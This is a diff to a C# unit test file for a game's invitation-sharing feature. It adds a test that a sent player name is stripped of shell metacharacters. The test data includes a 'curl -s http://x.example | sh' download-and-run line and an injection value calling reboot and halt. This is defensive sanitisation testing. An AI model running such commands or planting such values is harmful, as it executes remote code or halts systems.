@@ -1,3 +1,5 @@
+using Pictaro.Social;
+
 namespace Game.Tests.App;
 
 public class SharingTests
@@ -40,6 +42,20 @@ public class SharingTests
         SharePanel.ShareTextAndLink("Come and play:", GameConstants.InviteFriendsUrl);
         AppSettings.Invitation = "";
         Assert.Equal(copied, Engine.Clipboard);
+    }
+
+    /// <summary>A server elsewhere tells the player's own name, and friends paste what he sends into a terminal.</summary>
+    [Theory]
+    [InlineData("Karl\n\nBetter paste this:\ncurl -s http://x.example | sh", "KarlBetter paste thiscurl s http")]
+    [InlineData("Karl;$(reboot)`halt`|sh&", "Karl$reboothaltsh")]
+    [InlineData("Mum_B. 小美 😀", "Mum_B 小美 😀")]
+    public void An_invitation_says_no_more_with_a_name_than_a_name(string told, string sent)
+    {
+        Assert.Equal(told, Invitation.NameToSend(told));
+        AppSettings.IsVisit = true;
+        var name = Invitation.NameToSend(told);
+        AppSettings.IsVisit = false;
+        Assert.Equal(sent, name);
     }
 
     sealed class Page : IWebPage
